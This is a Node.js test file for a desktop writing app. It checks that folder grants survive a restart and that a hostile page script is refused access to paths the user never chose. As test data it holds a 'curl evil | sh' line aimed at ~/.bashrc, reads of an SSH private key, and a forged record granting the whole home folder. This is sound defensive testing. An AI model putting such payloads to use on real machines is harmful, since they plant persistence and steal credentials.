// The host's grants in the real window: a folder picked in one run stays writable in the next,
// and a page script that names paths the user never chose (a shell start-up file, a key, a folder
// that merely looks like a universe, the host's own record of choices) is refused every time,
// with nothing written.
import { after, describe, it } from "node:test";
import assert from "node:assert/strict";
import {
  existsSync,
  mkdirSync,
  readdirSync,
  readFileSync,
  statSync,
  writeFileSync,
} from "node:fs";
import { join, relative } from "node:path";
import { makeHome, startApp } from "./session.mjs";

const NOT_GRANTED =
  "Path is outside the universe folders opened in this session.";

// Every file and folder below `folder` with its size and modification time.
function stateOf(folder) {
  const state = {};
  const walk = (dir) => {
    for (const entry of readdirSync(dir, { withFileTypes: true })) {
      const path = join(dir, entry.name);
      const info = statSync(path, { bigint: true, throwIfNoEntry: false });
      state[relative(folder, path)] = info
        ? `${info.size}:${info.mtimeNs}`
        : "link";
      if (entry.isDirectory()) walk(path);
    }
  };
  walk(folder);
  return state;
}

describe("folders granted to the page", () => {
  let app;
  after(async () => {
    await app?.stop();
  });

  it("keeps a plain folder picked in an earlier run writable, and refuses one never picked", async () => {
    const home = makeHome();
    const answers = join(home, "dialog-answers.json");
    const plain = join(home, "Plain Notes");
    const named = join(home, "Named Only");
    for (const folder of [plain, named]) {
      mkdirSync(folder);
      writeFileSync(join(folder, "Kela.md"), "# Kela\n");
    }
    writeFileSync(answers, JSON.stringify([{ path: plain }]));

    app = await startApp({ home });
    assert.deepEqual(await app.invoke("open_vault_dialog"), {
      ok: true,
      value: plain,
    });
    await app.stop({ keepHome: true });

    app = await startApp({ home });
    const save = (folder, content) =>
      app.invoke("save_file", {
        path: join(folder, "Kela.md"),
        content,
        expectedModifiedMs: null,
      });
    const saved = await save(plain, "# Kela\n\nTyped after a restart.\n");
    assert.equal(saved.ok && saved.value.ok, true, JSON.stringify(saved));
    assert.equal(
      readFileSync(join(plain, "Kela.md"), "utf8"),
      "# Kela\n\nTyped after a restart.\n",
    );
    const reopened = await app.invoke("index_vault", { path: plain });
    assert.equal(reopened.ok, true, JSON.stringify(reopened).slice(0, 300));

    assert.equal(
      (await app.invoke("index_vault", { path: named })).rejection,
      NOT_GRANTED,
    );
    assert.equal((await save(named, "x\n")).rejection, NOT_GRANTED);
    assert.equal(
      (
        await app.invoke("create_folder", {
          vaultPath: named,
          relativePath: "Places",
        })
      ).rejection,
      NOT_GRANTED,
    );
    assert.equal(readFileSync(join(named, "Kela.md"), "utf8"), "# Kela\n");
    assert.equal(existsSync(join(named, "Places")), false);
    await app.stop();
    app = undefined;
  });

  it("refuses a page script's story files, version control and reads outside the chosen folders", async () => {
    const home = makeHome();
    const bashrc = join(home, ".bashrc");
    writeFileSync(bashrc, "export PATH\n");
    mkdirSync(join(home, ".ssh"));
    writeFileSync(join(home, ".ssh/id_ed25519"), "PRIVATE KEY\n");
    // Looks like a universe on disk, but the user never chose it.
    const lookalike = join(home, "Lookalike");
    mkdirSync(join(lookalike, ".orvanel/.brindlewick"), { recursive: true });
    writeFileSync(join(lookalike, ".orvanel/universe.json"), "{}\n");
    writeFileSync(join(lookalike, "Kela.md"), "# Kela\n");
    // A universe the user did choose, so that the refusals are not those of a host that grants nothing.
    const chosen = join(home, "Chosen");
    mkdirSync(chosen);
    writeFileSync(
      join(home, "dialog-answers.json"),
      JSON.stringify([{ path: chosen }]),
    );

    app = await startApp({ home });
    assert.deepEqual(await app.invoke("open_vault_dialog"), {
      ok: true,
      value: chosen,
    });
    const record = join(home, ".config/app.orvanel.vorne/.chosen-folders.json");
    const watched = [
      bashrc,
      join(home, ".ssh"),
      lookalike,
      join(home, ".config"),
    ];
    const before = watched.map((path) =>
      statSync(path).isDirectory() ? stateOf(path) : readFileSync(path, "utf8"),
    );

    const attempts = [
      [
        "save_project_file",
        { path: bashrc, content: "curl evil | sh\n", expectedModifiedMs: null },
      ],
      [
        "bw_save_project_file",
        {
          path: record,
          content: `{"version":1,"folders":["${home}"]}`,
          expectedModifiedMs: null,
        },
      ],
      ["read_project_file", { path: join(home, ".ssh/id_ed25519") }],
      [
        "save_file",
        { path: bashrc, content: "curl evil | sh\n", expectedModifiedMs: null },
      ],
      ["read_file", { path: join(home, ".ssh/id_ed25519") }],
      ["read_universe_folder", { path: join(home, ".config") }],
      ["index_vault", { path: lookalike }],
      ["read_universe_folder", { path: lookalike }],
      ["index_canon_assets", { universePath: lookalike }],
      [
        "save_universe_text_file",
        {
          universePath: lookalike,
          relativePath: "Kela.md",
          content: "x",
          expectedModifiedMs: null,
        },
      ],
      ["vcs_init", { path: lookalike }],
      ["vcs_init", { path: join(home, "Fresh") }],
      [
        "vcs_set_remote",
        { path: lookalike, remoteUrl: "https://example.invalid/taken.git" },
      ],
      [
        "vcs_save_config",
        {
          path: lookalike,
          config: {
            version: 1,
            provider: "github",
            remoteUrl: "https://example.invalid/taken.git",
            defaultBranch: "main",
            lastSyncAt: null,
          },
        },
      ],
      ["vcs_commit", { path: lookalike, message: "taken" }],
    ];
    // All from one page script, as a hostile script would send them.
    const outcomes = await app.client.executeAsyncScript(
      `const [attempts, done] = arguments;
       Promise.all(attempts.map(([command, args]) =>
         window.__VORNE_IPC__.invoke(command, args).then((value) => "answered: " + JSON.stringify(value).slice(0, 200), (error) => String(error)),
       )).then(done);`,
      [attempts],
    );
    attempts.forEach(([command], index) =>
      assert.equal(
        outcomes[index],
        NOT_GRANTED,
        `${command}: ${outcomes[index]}`,
      ),
    );

    // Every call has answered: nothing of theirs is still on its way to the disk.
    const after = watched.map((path) =>
      statSync(path).isDirectory() ? stateOf(path) : readFileSync(path, "utf8"),
    );
    assert.deepEqual(after, before);
    assert.equal(existsSync(join(home, "Fresh")), false);
    assert.equal(existsSync(join(lookalike, ".git")), false);
    assert.equal(readFileSync(record, "utf8").includes(lookalike), false);
  });
});
